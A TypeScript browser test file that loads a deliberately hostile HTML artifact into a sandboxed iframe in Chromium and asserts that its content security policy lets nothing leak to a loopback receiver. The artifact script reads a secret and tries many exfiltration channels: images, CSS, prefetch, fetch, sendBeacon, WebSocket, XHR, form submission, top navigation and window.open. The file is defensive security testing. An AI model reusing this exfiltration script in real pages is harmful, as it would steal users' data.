/*
 * Loads a hostile artifact into an iframe in real Chromium and checks that nothing it tries gets
 * out. Each test starts a loopback receiver, builds the artifact around that receiver's origin,
 * and opens it through the document store. A route handler serves the outer page and the artifact,
 * and lets every other request go on to the network, where the receiver would record it. The tests
 * then click inside the frame, wait, and look at what the receiver saw and whether the page moved.
 * One browser serves the whole suite, while receivers and browser contexts belong to a single
 * test.
 */
import { createServer, type Server } from 'node:https';
import type { AddressInfo } from 'node:net';
import { resolveWorkspaceFile } from '@ornik/agent';
import { chromium, type Browser, type Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { createHeadlessSchemeHandlers, schemeUrlOfWebAddress, webAddressOfSchemeUrl } from '../shell/index.js';
import { LOOPBACK_ADDRESS_TLS_CERTIFICATE, LOOPBACK_ADDRESS_TLS_KEY } from '../testing/loopback-https-server.js';
import { locateChromiumForTests } from '../testing/index.js';
import { createArtifactVideoStreamRegistry } from './artifact-video-stream-registry.js';
import { createHtmlArtifactDocumentStore } from './html-artifact-document-store.js';
import { createOrnikArtifactProtocolRegistration } from './ornik-artifact-protocol.js';

/**
 * Located while the module loads, because describe.skipIf needs the skip reason before any hook
 * runs.
 */
const browserTarget = locateChromiumForTests();
/**
 * Compared as an exact string with the request and page addresses, so the trailing slash matters.
 * The .invalid domain never resolves, so only the route handler can answer it.
 */
const PAGE_ADDRESS = 'https://main.ornik-page.invalid/';
const SECRET = 'QUARTERLY-FIGURES-7731';

/** A web server on the loopback address that counts every connection and every request reaching it. */
interface Receiver {
  readonly origin: string;
  readonly seen: string[];
  close(): Promise<void>;
}

async function startReceiver(): Promise<Receiver> {
  const seen: string[] = [];
  const server: Server = createServer({ key: LOOPBACK_ADDRESS_TLS_KEY, cert: LOOPBACK_ADDRESS_TLS_CERTIFICATE }, (request, response) => {
    // An entry reads like "GET /img?...", which keeps requests distinguishable from the bare
    // "connection" entries.
    seen.push(`${request.method ?? ''} ${request.url ?? ''}`);
    response.writeHead(200, { 'content-type': 'image/gif' }).end();
  });
  // Fires for the TCP connection, before the TLS handshake, so a connection that never carries a
  // request is still recorded.
  server.on('connection', () => seen.push('connection'));
  // Port 0 lets the system pick a free port, which is known only once listening has begun.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    origin: `https://127.0.0.1:${(server.address() as AddressInfo).port}`,
    seen,
    close: () =>
      new Promise((resolve) => {
        // Open connections are ended first because close calls back only after they are gone. Its
        // error is ignored, so closing a receiver a second time also settles.
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

/**
 * An artifact whose script reads the document and tries every way out that
 * the policy must close. With `hints` it also names the receiver in a
 * connection hint and submits a form, which Chromium may answer by opening
 * a connection to the host before it refuses to send anything.
 */
function leakingArtifact(out: string, hints = false): string {
  const to = (path: string) => `${out}/${path}`;
  return `<!doctype html><html><head><title>Figures</title>
<link rel="prefetch" href="${to('static-prefetch')}"><link rel="preload" as="image" href="${to('static-preload')}">${hints ? `<link rel="preconnect" href="${out}">` : ''}
<style>#card{background:url(${to('static-css')})}</style></head>
<body><p id="card">${SECRET}</p><img src="${to('static-img')}"><video poster="${to('poster')}"></video>
<img id="embedded" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7">
<a id="top-link" href="${to('top-link')}" target="_top">more</a>
<form id="form" action="${to('form')}" method="get"><input name="q"></form>
<script>
  var secret = document.getElementById('card').textContent;
  new Image().src = ${JSON.stringify(to('img?'))} + secret;
  document.body.style.backgroundImage = 'url(' + ${JSON.stringify(to('css?'))} + secret + ')';
  var link = document.createElement('link'); link.rel = 'prefetch'; link.href = ${JSON.stringify(to('prefetch?'))} + secret; document.head.appendChild(link);
  var preload = document.createElement('link'); preload.rel = 'preload'; preload.as = 'fetch'; preload.href = ${JSON.stringify(to('preload?'))} + secret; document.head.appendChild(preload);
  try { fetch(${JSON.stringify(to('fetch?'))} + secret); } catch (e) {}
  try { navigator.sendBeacon(${JSON.stringify(to('beacon?'))} + secret); } catch (e) {}
  try { new WebSocket(${JSON.stringify(out.replace('https:', 'wss:'))} + '/ws'); } catch (e) {}
  try { var xhr = new XMLHttpRequest(); xhr.open('GET', ${JSON.stringify(to('xhr?'))} + secret); xhr.send(); } catch (e) {}
  ${hints ? "try { document.getElementById('form').submit(); } catch (e) {}" : ''}
  try { top.location = ${JSON.stringify(to('top?'))} + secret; } catch (e) {}
  document.addEventListener('click', function (event) {
    if (event.target && event.target.id === 'top-link') return;
    try { top.location.href = ${JSON.stringify(to('top-on-click?'))} + secret; } catch (e) {}
    try { window.open(${JSON.stringify(to('open?'))} + secret); } catch (e) {}
  });
  parent.postMessage({ ran: true, secret: secret }, '*');
</script></body></html>`;
}

describe.skipIf(browserTarget.skipReason !== undefined)('a finished HTML artifact in a frame of the page, in Chromium', () => {
  let browser: Browser;
  let receiver: Receiver;
  beforeAll(async () => {
    // This switches off Chromium's process sandbox, which is separate from the sandbox directive
    // in the artifact's policy.
    browser = await chromium.launch({ executablePath: browserTarget.requireExecutable(), args: ['--no-sandbox'] });
  });
  afterAll(async () => {
    await browser?.close();
  });
  afterEach(async () => {
    // Runs after each test, so a failed assertion does not leave the server listening.
    await receiver?.close();
  });

  /** The page shows the document as the desktop serves it: through the artifact scheme's handler, its address a web origin of its own. */
  async function showInFrame(html: string, previewChrome: boolean): Promise<{ page: Page; messages: unknown[]; pages: () => number }> {
    const schemes = createHeadlessSchemeHandlers();
    const store = createHtmlArtifactDocumentStore({ resolveWorkspaceFile });
    // The same schemes object is the session's protocol here and answers the route handler's
    // lookups below.
    createOrnikArtifactProtocolRegistration({ defaultSession: { protocol: schemes }, store, streams: createArtifactVideoStreamRegistry() });
    const opened = await store.openFinalized({ senderId: 1, bytes: new TextEncoder().encode(html), previewChrome });
    if (opened.status !== 'available') throw new Error('document_unavailable');
    const frameAddress = webAddressOfSchemeUrl(opened.finalUrl, schemes.isHandled);
    // Certificate errors are ignored so that a leaking request would reach the receiver instead of
    // failing in the handshake and going unnoticed.
    const context = await browser.newContext({ ignoreHTTPSErrors: true, viewport: { width: 900, height: 700 } });
    await context.route('**/*', async (route) => {
      const url = route.request().url();
      if (url === PAGE_ADDRESS) {
        const page = `<!doctype html><html><body style="margin:0"><iframe id="artifact" src="${frameAddress}" style="border:0;width:900px;height:600px"></iframe>
<script>window.messages = []; addEventListener('message', function (event) { window.messages.push(event.data); });</script></body></html>`;
        return route.fulfill({ status: 200, headers: { 'content-type': 'text/html; charset=utf-8' }, body: page });
      }
      const original = schemeUrlOfWebAddress(url, schemes.isHandled);
      // Addresses that belong to neither the page nor the scheme go to the real network. Answering
      // or aborting them here would hide a leak from the receiver.
      if (original === null) return route.continue();
      const response = await schemes.request(original);
      // The status and headers are copied from the handler's response, so Chromium enforces the
      // policy sent with it. The body is read in full because fulfill takes a complete one.
      return route.fulfill({ status: response.status, headers: Object.fromEntries(response.headers), body: Buffer.from(await response.arrayBuffer()) });
    });
    const page = await context.newPage();
    await page.goto(PAGE_ADDRESS);
    // Other messages may arrive as well, so this looks for the artifact's own. If the policy
    // stopped the script, the wait would time out.
    await page.waitForFunction('window.messages.some((message) => message.ran === true)');
    // The page count is a function so that it is taken when called, after the clicks, and includes
    // windows opened by then.
    return { page, messages: (await page.evaluate('window.messages')) as unknown[], pages: () => context.pages().length };
  }

  /** Clicks give the frame a user activation, with which a frame may otherwise move the page or open a window. */
  async function clickThrough(page: Page): Promise<void> {
    const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
    // The frame covers 900 by 600 pixels from the top left corner, so both (400, 400) and (300,
    // 300) land inside it.
    await page.mouse.click(400, 400);
    // A click that fails or times out is tolerated, since the tests judge only what the receiver
    // and the page show afterwards.
    await frame?.click('#top-link', { timeout: 2000 }).catch(() => undefined);
    await page.mouse.click(300, 300);
    // Absence can only be checked after a delay: a request set off by the last click needs time to
    // arrive.
    await page.waitForTimeout(1500);
  }

  it.each([
    ['an answer', false],
    ['a preview', true],
  ])('lets nothing of its script or markup reach the web, and keeps the page where it is, shown as %s', async (_shown, previewChrome) => {
    receiver = await startReceiver();
    const { page, messages, pages } = await showInFrame(leakingArtifact(receiver.origin), previewChrome);
    // The script ran and read the document: a way out would have carried it.
    expect(messages).toContainEqual({ ran: true, secret: SECRET });
    const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
    // The embedded GIF is one pixel wide, and a blocked image would report 0. This shows that the
    // policy still admits data images.
    expect(await frame?.evaluate("document.getElementById('embedded').naturalWidth")).toBe(1);
    await clickThrough(page);
    // Connections are recorded too, so even one opened without a request fails this.
    expect(receiver.seen).toEqual([]);
    expect(page.url()).toBe(PAGE_ADDRESS);
    expect(pages()).toBe(1);
  }, 60_000);

  it('sends no request for a connection hint or a submitted form', async () => {
    receiver = await startReceiver();
    const { page } = await showInFrame(leakingArtifact(receiver.origin, true), false);
    await clickThrough(page);
    // Bare connections are dropped here because Chromium may open one for the hint or the form.
    // Any entry with a method and path still fails.
    expect(receiver.seen.filter((entry) => entry !== 'connection')).toEqual([]);
    expect(page.url()).toBe(PAGE_ADDRESS);
  }, 60_000);
});
